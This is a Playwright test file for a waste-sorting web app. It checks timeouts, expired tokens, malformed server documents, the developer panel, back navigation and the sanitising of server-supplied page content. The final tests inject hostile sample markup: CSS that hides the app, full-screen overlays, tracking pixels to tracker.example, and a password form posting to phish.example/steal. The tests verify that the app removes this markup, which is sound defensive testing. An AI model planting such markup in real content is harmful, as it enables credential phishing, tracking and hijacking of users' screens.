/*
 * Runs the app against a server that stays silent, refuses tokens or sends unusual documents, and
 * checks back navigation and the developer panel. The helpers work by interception: `withEdition`
 * rewrites the start page, `serveContents` rewrites downloaded contents, `silence` leaves a
 * request pending, and `watchPolicy` fills a list in the page that `violations` reads. They affect
 * later loads, so each is called before the navigation or sign-in it should influence. The fixed
 * locale matters because the tests find elements by their English text.
 */
import { expect, test, type Page, type Route } from '@playwright/test';
import { dismissSessionMessage, RESIDENT, RESIDENT_WITHOUT_RIGHTS, signIn } from './support/app';

test.use({ locale: 'en-GB' });

const API = '**/api/v1';

/** Serves the start page with these edition settings changed. */
async function withEdition(page: Page, settings: Record<string, unknown>): Promise<void> {
  // Matching on the path alone catches the document with or without a query string and lets
  // scripts and API calls through.
  await page.route(
    (url) => url.pathname === '/',
    async (route) => {
      const response = await route.fetch();
      const html = (await response.text()).replace(
        /(name="kelmo-rovat\/config\/environment" content=")([^"]*)"/,
        (_all, head: string, content: string) => {
          // The tag holds percent-encoded JSON, so it is decoded, merged and encoded again. The
          // merge is shallow and `settings` comes last: a given key replaces the old value whole,
          // and the other keys stay. Encoding also turns double quotes into `%22`, so the value
          // cannot end the attribute early.
          const edition = { ...(JSON.parse(decodeURIComponent(content)) as Record<string, unknown>), ...settings };
          return `${head}${encodeURIComponent(JSON.stringify(edition))}"`;
        },
      );
      await route.fulfill({ response, body: html });
    },
  );
}

/** A request that is never answered: the server keeps silent. */
const silence = (): Promise<void> => new Promise(() => undefined);

/** Records every content security policy violation of the page, to be read with `violations`. */
async function watchPolicy(page: Page): Promise<void> {
  // An init script runs before the page's own scripts, so violations during start-up are caught
  // too. It runs again on each load, which means the list restarts empty after a `goto` or reload.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { policyViolations: string[] }).policyViolations = seen;
    document.addEventListener('securitypolicyviolation', (event) => seen.push(`${event.violatedDirective} ${event.blockedURI}`));
  });
}

/**
 * Needs `watchPolicy` before the page was loaded; otherwise the property does not exist and the
 * result is undefined instead of a list.
 */
const violations = (page: Page): Promise<string[]> =>
  page.evaluate(() => (window as unknown as { policyViolations: string[] }).policyViolations);

/**
 * Names just the fields these tests read or change. Other fields the server sends are still there
 * at run time and survive when a record is copied with a spread.
 */
type StaticRecord = {
  staticContentId: string;
  languageId: string;
  button?: { text?: string; icon?: { svg?: string; style?: string } };
  content?: Record<string, unknown>;
};

/** Changes the static contents the server sends, as a server with other contents would. */
async function serveContents(page: Page, change: (records: StaticRecord[]) => StaticRecord[]): Promise<void> {
  // The real server answers first and only `data` is replaced, so status, headers and the rest of
  // the answer stay genuine. Register it before signing in, or the contents may already have been
  // downloaded.
  await page.route(`${API}/staticContent/download`, async (route: Route) => {
    const response = await route.fetch();
    const answer = (await response.json()) as { data: StaticRecord[] };
    await route.fulfill({ response, json: { ...answer, data: change(answer.data) } });
  });
}

/**
 * Recognises the tile by its English label, so the same tile in another language is left
 * unchanged.
 */
const sortingTile = (record: StaticRecord) => record.button?.text === 'How to sort';

test.describe('requests the server does not answer', () => {
  test('start-up shows progress, then the error screen once the time limit has passed', async ({ page }) => {
    await watchPolicy(page);
    await withEdition(page, { requestTimeout: 1500 });
    // The handler neither fulfils nor aborts, so the request hangs until the app gives up by
    // itself, here after the 1500 ms set above.
    await page.route(`${API}/index*`, silence);
    await page.goto('/');
    await expect(page.getByRole('status').first()).toBeVisible();
    // The longer limit covers start-up plus the request timeout; it is a ceiling for the test, not
    // the delay under test.
    await expect(page.getByRole('heading', { name: 'Connection error' })).toBeVisible({ timeout: 10_000 });
    await expect(page.getByRole('button', { name: 'Try again' })).toBeVisible();
    expect(await violations(page)).toEqual([]);
  });

  test('home keeps the loading overlay while the materials do not come, then shows the error screen', async ({ page }) => {
    // Longer than in the start-up test, because the overlay has to be seen before the time limit
    // replaces it with the error screen.
    await withEdition(page, { requestTimeout: 2500 });
    await page.route(`${API}/materials`, silence);
    await page.goto('/');
    await page.getByRole('button', { name: 'LOGIN AS USER' }).click();
    await page.locator('input[placeholder="Username"]').fill(RESIDENT.username);
    await page.locator('input[placeholder="Password"]').fill(RESIDENT.password);
    await page.getByRole('button', { name: 'LOGIN', exact: true }).click();
    const overlay = page.getByRole('progressbar', { name: 'Loading' });
    await expect(overlay).toBeVisible();
    await expect(page.getByRole('heading', { name: 'Connection error' })).toBeVisible({ timeout: 10_000 });
    // A count of zero requires the overlay to be gone from the document, not merely hidden behind
    // the error screen.
    await expect(overlay).toHaveCount(0);
  });
});

test.describe('a refused token during a screen change', () => {
  test('a 401 on /status at a signed-in start ends on the sign-in, not on "Connection error"', async ({ page }) => {
    await signIn(page);
    await dismissSessionMessage(page);
    // Set after the sign-in, so that the session is first accepted and stored. The next `goto`
    // starts the app again with that session and meets the refusal.
    await page.route(`${API}/status*`, (route) => route.fulfill({ status: 401, json: { error: 'Token expired' } }));
    await page.goto('/');
    await expect(page.getByRole('button', { name: 'LOGIN AS USER' })).toBeVisible({ timeout: 10_000 });
    // Checked after the sign-in button has appeared: a count of zero also holds on a page that has
    // not drawn anything yet.
    await expect(page.getByRole('heading', { name: 'Connection error' })).toHaveCount(0);
  });

  test('a 401 on /materials right after the login ends on the sign-in', async ({ page }) => {
    // Only the materials are refused. The login request itself still reaches the server and
    // succeeds, so the 401 arrives while the app is moving on to home.
    await page.route(`${API}/materials`, (route) => route.fulfill({ status: 401, json: { error: 'Token revoked' } }));
    await page.goto('/');
    await page.getByRole('button', { name: 'LOGIN AS USER' }).click();
    await page.locator('input[placeholder="Username"]').fill(RESIDENT.username);
    await page.locator('input[placeholder="Password"]').fill(RESIDENT.password);
    await page.getByRole('button', { name: 'LOGIN', exact: true }).click();
    await expect(page.getByRole('button', { name: 'LOGIN AS USER' })).toBeVisible({ timeout: 10_000 });
    await expect(page.getByRole('heading', { name: 'Connection error' })).toHaveCount(0);
  });
});

test.describe('an index document of the wrong shape', () => {
  test('leads to the error screen, and a later launch with a sound server starts normally', async ({ page }) => {
    // The answer is valid JSON with status 200, so nothing fails at the network level. The app has
    // to notice the shape: a null among the language options and a string in place of the colours.
    await page.route(`${API}/index*`, (route) => route.fulfill({ json: { data: { languages: { options: [null] }, colors: 'green' } } }));
    await page.goto('/');
    await expect(page.getByRole('heading', { name: 'Connection error' })).toBeVisible();
    // `unroute` needs the same pattern that `route` was given. The second `goto` keeps the
    // context's storage, so it also shows that the bad document left nothing behind that blocks a
    // launch.
    await page.unroute(`${API}/index*`);
    await page.goto('/');
    await expect(page.getByRole('button', { name: 'LOGIN AS USER' })).toBeVisible();
  });
});

test.describe('the developer log panel', () => {
  test('goes with the developer: the next resident of the same run does not see it', async ({ page }) => {
    await signIn(page);
    // The panel is decided at launch: the developer opens the app with the stored session.
    await page.reload();
    await dismissSessionMessage(page);
    await expect(page.getByText('DevLog Panel')).toBeVisible();
    await page.getByRole('button', { name: 'Menu' }).click();
    await page.locator('ion-menu').getByText('Logout').click();
    // There is no reload between the logout and this login, so a panel decided at launch would
    // stay unless the change of user removes it.
    await page.getByRole('button', { name: 'LOGIN AS USER' }).click();
    await page.locator('input[placeholder="Username"]').fill(RESIDENT_WITHOUT_RIGHTS.username);
    await page.locator('input[placeholder="Password"]').fill(RESIDENT_WITHOUT_RIGHTS.password);
    await page.getByRole('button', { name: 'LOGIN', exact: true }).click();
    await expect(page.getByText(RESIDENT_WITHOUT_RIGHTS.firstname).first()).toBeVisible();
    await expect(page.getByRole('button', { name: 'Open a bin' })).toBeVisible();
    // Comes after the home of the second resident is shown; earlier, a missing panel would prove
    // nothing.
    await expect(page.getByText('DevLog Panel')).toHaveCount(0);
  });
});

test.describe('back controls', () => {
  test('return to the screen before instead of stacking home again', async ({ page }) => {
    await signIn(page);
    await dismissSessionMessage(page);
    // `history.length` counts the entries ahead as well as those behind, so going back does not
    // lower it.
    const depth = () => page.evaluate(() => history.length);
    const before = await depth();
    for (let visit = 0; visit < 3; visit += 1) {
      await page.getByRole('button', { name: 'How to sort' }).click();
      await expect(page.getByText('Rinse containers before throwing them away')).toBeVisible();
      // Ionic keeps earlier pages in the document and marks them hidden, so the selector is
      // narrowed to the page on show.
      await page.locator('.ion-page:not(.ion-page-hidden) [data-back-link]').click();
      await expect(page.getByRole('button', { name: 'Open a bin' })).toBeVisible();
    }
    // The first visit adds one entry. Going back keeps the length, and the next visit overwrites
    // the entry ahead, so three visits end at `before + 1`. A back control that pushed home would
    // add two entries per visit and end at `before + 6`.
    expect(await depth()).toBe(before + 1);
    // The history behind home holds no page visited since.
    await page.goBack();
    await expect(page.getByText('Rinse containers before throwing them away')).toBeHidden();
  });
});

test.describe('server contents', () => {
  test('home tiles with one id in the language and in "*" survive a rebuild in another order without a ghost', async ({ page }) => {
    // Builds a complete record as the server would send it. The cast is needed because `type`,
    // `version`, `MB` and `location` are not declared in `StaticRecord`.
    const tile = (staticContentId: string, languageId: string, sequence: number, text: string): StaticRecord =>
      ({
        staticContentId,
        languageId,
        type: 'html',
        version: 1,
        MB: 0.1,
        location: { type: 'home', sequence },
        button: { text, col: 6, contrast: false, icon: { svg: '', style: '' } },
        content: { title: text, body: `<p>${text}</p>` },
      }) as StaticRecord;
    // Home sorts by sequence. English gets the "*" tile at 4, then Alpha and Beta, which tie at 5
    // and keep this order. Italian gets Beta italiano at 2, then the "*" tile at 4. `tile.a`
    // occurs twice in English, so the id alone does not identify a tile.
    const tiles = [
      tile('tile.a', 'en-en', 5, 'Alpha'),
      tile('tile.a', '*', 4, 'Alpha everywhere'),
      tile('tile.b', 'en-en', 5, 'Beta'),
      tile('tile.b', 'it-it', 2, 'Beta italiano'),
    ];
    // The version list and the download have to agree: the list announces the test tiles, and the
    // download below delivers those that are asked for. Both drop the server's own `home.`
    // entries, so the test tiles alone are on home.
    await page.route(`${API}/staticContent/versions`, async (route) => {
      const response = await route.fetch();
      const answer = (await response.json()) as { data: StaticRecord[] };
      const placed = answer.data.filter((entry) => !entry.staticContentId.startsWith('home.'));
      await route.fulfill({
        response,
        json: {
          data: [...placed, ...tiles.map(({ staticContentId, languageId }) => ({ staticContentId, languageId, version: 1, MB: 0.1 }))],
        },
      });
    });
    await page.route(`${API}/staticContent/download`, async (route) => {
      const asked = (route.request().postDataJSON() as { data: { staticContentId: string; languageId: string }[] }).data;
      const response = await route.fetch();
      const answer = (await response.json()) as { data: StaticRecord[] };
      // Compares id and language together, since each id here exists in two languages and a match
      // on id alone would deliver records nobody asked for.
      const wanted = tiles.filter((record) =>
        asked.some((entry) => entry.staticContentId === record.staticContentId && entry.languageId === record.languageId),
      );
      await route.fulfill({
        response,
        json: { data: [...answer.data.filter((record) => !record.staticContentId.startsWith('home.')), ...wanted] },
      });
    });
    await signIn(page);
    await dismissSessionMessage(page);
    // With an array, `toHaveText` checks number and order as well as text, so a leftover tile
    // after the language change would fail the second check.
    await expect(page.locator('.home-tile')).toHaveText(['Alpha everywhere', 'Alpha', 'Beta']);
    await page.getByRole('button', { name: 'Account data' }).click();
    await page.getByRole('radio', { name: /Italiano/ }).click();
    await page.locator('.ion-page:not(.ion-page-hidden) [data-back-link]').click();
    await expect(page.locator('.home-tile')).toHaveText(['Beta italiano', 'Alpha everywhere']);
  });

  test("a tile's icon style cannot cover the screen, and its SVG cannot restyle the app", async ({ page }) => {
    await serveContents(page, (records) =>
      records.map((record) =>
        sortingTile(record)
          ? {
              ...record,
              button: {
                ...record.button,
                icon: {
                  svg: '<svg viewBox="0 0 10 10"><style>ion-app { visibility: hidden }</style><circle cx="5" cy="5" r="4"/></svg>',
                  style: 'position: fixed; inset: 0; z-index: 9999; width: 100vw; height: 100vh; background-color: #c00',
                },
              },
            }
          : record,
      ),
    );
    await signIn(page);
    await dismissSessionMessage(page);
    const icon = page.locator('.home-tile', { hasText: 'How to sort' }).locator('.home-tile__icon');
    const box = await icon.boundingBox();
    // The style asks for the full viewport width, so a box under 100 pixels shows that the size
    // was not taken over. A missing box gives undefined, which fails as well.
    expect(box?.width).toBeLessThan(100);
    // A `style` element inside an inline SVG applies to the whole document, so the rule in the
    // icon would hide the app if it survived.
    await expect(page.locator('ion-app')).toBeVisible();
    // The tile beside it takes its tap: nothing lies over it.
    await page.getByRole('button', { name: 'Open a bin' }).click({ trial: true, timeout: 3000 });
  });

  test('a page keeps its text, loses what could hide the app, post elsewhere or report the visit, and opens its links outside', async ({
    page,
  }) => {
    await watchPolicy(page);
    // The browser's link opener: a new window, never the app's own.
    await page.addInitScript(() => {
      const opened: string[] = [];
      (window as unknown as { openedLinks: string[] }).openedLinks = opened;
      window.open = (url?: string | URL) => {
        opened.push(String(url));
        return null;
      };
    });
    const outside: string[] = [];
    // Attached before the first navigation, so that requests made during loading are recorded too.
    page.on('request', (request) => {
      if (!request.url().startsWith('http://localhost')) outside.push(request.url());
    });
    // Title and body carry separate samples, because both are shown as part of the page. Each
    // fragment has its own check below: global styles, remote images and backgrounds, a form with
    // a password field, a fixed overlay and an outside link.
    await serveContents(page, (records) =>
      records.map((record) =>
        sortingTile(record)
          ? {
              ...record,
              content: {
                ...record.content,
                title: 'Sorting guide<style>ion-app { display: none }</style><img src="https://tracker.example/title.png" alt="">',
                body:
                  '<p>Rinse containers first.</p><style>ion-app { display: none }</style>' +
                  '<img src="https://tracker.example/pixel.png?visit=1" alt="">' +
                  '<p style="background: url(https://tracker.example/bg.png)">Opening hours</p>' +
                  '<form action="https://phish.example/steal"><input type="password" placeholder="Your password"><button>Send</button></form>' +
                  '<div style="position: fixed; inset: 0; z-index: 9999; background-color: #fff">Overlay</div>' +
                  '<a href="https://comune.example/orari" target="_blank">See the timetable</a>',
              },
            }
          : record,
      ),
    );
    await signIn(page);
    await dismissSessionMessage(page);
    await page.getByRole('button', { name: 'How to sort' }).click();
    await expect(page.getByText('Rinse containers first.')).toBeVisible();
    await expect(page.locator('.ion-page:not(.ion-page-hidden) .title-panel')).toHaveText('Sorting guide');
    await expect(page.locator('ion-app')).toBeVisible();
    await expect(page.getByPlaceholder('Your password')).toHaveCount(0);
    // `static` is the default position, so the inline `fixed` was dropped while the text of the
    // element remained.
    const overlay = await page.getByText('Overlay').evaluate((element) => getComputedStyle(element).position);
    expect(overlay).toBe('static');
    await page.getByText('See the timetable').click();
    await expect
      .poll(() => page.evaluate(() => (window as unknown as { openedLinks: string[] }).openedLinks))
      .toEqual(['https://comune.example/orari']);
    // The page is still shown after the click, so the link did not navigate the app away.
    await expect(page.getByText('Rinse containers first.')).toBeVisible();
    expect(outside.filter((url) => url.includes('tracker.example'))).toEqual([]);
    // An image stopped merely by the page policy would leave an entry here. An empty list means
    // that the references were gone before the browser tried to load them.
    expect(await violations(page)).toEqual([]);
  });
});
